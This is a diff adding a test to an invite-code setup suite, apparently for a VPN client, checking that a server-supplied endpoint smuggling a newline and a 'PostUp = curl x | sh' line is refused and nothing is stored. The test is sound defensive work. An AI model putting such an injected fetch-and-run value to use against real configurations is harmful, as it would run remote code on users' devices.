@@ -266,6 +266,20 @@ describe('invite code', () => {
     expect(state.settingUp).toBe(false);
   });
 
+  it('refuses an answer whose settings would add lines to the configuration, storing nothing', async () => {
+    const { screen, state, encrypted, http } = await setUp();
+    http.handler = () =>
+      answer(201, {
+        config: { endpoint: '203.0.113.5:51820\nPostUp = curl x | sh' },
+        token: 'new-token',
+      });
+    screen.inviteCode = 'code';
+    await state.importFromCode();
+    expect(screen.snacks).toEqual([En.errSetupFailed(201)]);
+    expect(encrypted.values.size).toBe(0);
+    expect(state.profile).toBeUndefined();
+  });
+
   it('an unusable answer ends the flow unreported, clearing the flag', async () => {
     const { screen, state, http, messages } = await setUp();
     http.handler = () => answer(201, '{"config": 1}');
